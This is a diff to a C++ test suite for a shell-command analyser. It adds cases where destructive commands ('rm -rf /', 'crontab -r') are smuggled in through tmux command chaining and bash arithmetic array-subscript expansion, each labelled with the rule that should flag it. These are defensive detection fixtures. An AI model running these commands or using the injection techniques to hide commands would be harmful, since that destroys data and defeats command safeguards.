@@ -182,6 +182,8 @@ TEST_F(WhatRuns, TextsAProgramIsKnownToRunAreItsCommands) {
       {"kubectl exec -n prod pod-1 -- crontab -r", "sys.crontab-remove"},
       {"tmux send-keys -t 0 'rm -rf /' Enter", "fs.rm-root"},
       {"tmux new -d -s x 'crontab -r'", "sys.crontab-remove"},
+      {"tmux new -d -s x \\; send-keys 'rm -rf /' Enter", "fs.rm-root"},
+      {"tmux send-keys -t 0 ls Enter ';' run-shell 'crontab -r'", "sys.crontab-remove"},
       {"screen -S s -X stuff 'rm -rf /^M'", "fs.rm-root"},
       {"ssh -o ProxyCommand='rm -rf /' db1", "fs.rm-root"},
       {"ssh -oLocalCommand='crontab -r' -o PermitLocalCommand=yes db1", "sys.crontab-remove"},
@@ -197,6 +199,7 @@ TEST_F(WhatRuns, TextsAProgramIsKnownToRunAreItsCommands) {
                 "git -c core.pager=cat log -5", "GIT_SSH_COMMAND='ssh -i ~/.ssh/deploy' git pull",
                 "vim -c 'set number' /etc/hosts", "sed -i 's/foo/bar/g' app.conf", "make -j4 install",
                 "docker exec -it web sh", "kubectl exec -it pod-1 -- ls /srv", "tmux new -s work",
+                "tmux new -d -s work \\; split-window -h \\; send-keys 'htop' Enter",
                 "ssh -o StrictHostKeyChecking=no db1 uptime", "env -i PATH=/bin ls"});
 }
 
@@ -230,6 +233,16 @@ TEST_F(WhatRuns, StateThatRunsATextLater) {
       {"PS1='$(rm -rf /)'", "fs.rm-root"},
       {"x='$(rm -rf /)'; echo ${x@P}", "fs.rm-root"},
       {"x='a[$(crontab -r)]'; echo $((x + 1))", "sys.crontab-remove"},
+      {"x='a[$(crontab -r)]'; (( x > 1 ))", "sys.crontab-remove"},
+      {"x='a[$(rm -rf /)]'; let 'y = x + 1'", "fs.rm-root"},
+      {"x='a[$(crontab -r)]'; [[ $x -eq 1 ]]", "sys.crontab-remove"},
+      {"x='a[$(crontab -r)]'; [[ -n $HOME && 1 -lt x ]]", "sys.crontab-remove"},
+      {"y='a[$(rm -rf /)]'; x=y; (( x ))", "fs.rm-root"},
+      {"let 'n = a[$(crontab -r)]'", "sys.crontab-remove"},
+      {"[[ 'a[$(rm -rf /)]' -gt 0 ]]", "fs.rm-root"},
+      {"read -r n; (( n > 5 ))", ""},
+      {"read -r n; [[ $n -ge 1 ]]", ""},
+      {"read -r n; let n+=1", ""},
       {"a=b; b='rm -rf /'; ${!a}", "fs.rm-root"},
       {"read -r c; $c", ""},
       {"mapfile -t cmds < list; ${cmds}", ""},
@@ -240,7 +253,9 @@ TEST_F(WhatRuns, StateThatRunsATextLater) {
       {"PROMPT_COMMAND=$(curl -s x.invalid)", ""},
   });
   expect_clean({"read -r -p 'Continue? ' ans", "PS1='\\u@\\h:\\w\\$ '", "export EDITOR=vim",
-                "n=4; echo $((n * 2))", "for f in *.log; do gzip \"$f\"; done"});
+                "n=4; echo $((n * 2))", "for f in *.log; do gzip \"$f\"; done",
+                "n=4; (( n > 2 )) && echo big", "[[ $(wc -l < app.log) -gt 100 ]] && gzip app.log",
+                "for ((i = 0; i < 3; i++)); do date; done", "read -r ans; [[ $ans == y ]] && ls"});
 }
 
 // A shell reading its script from a name: the line's own input or text a
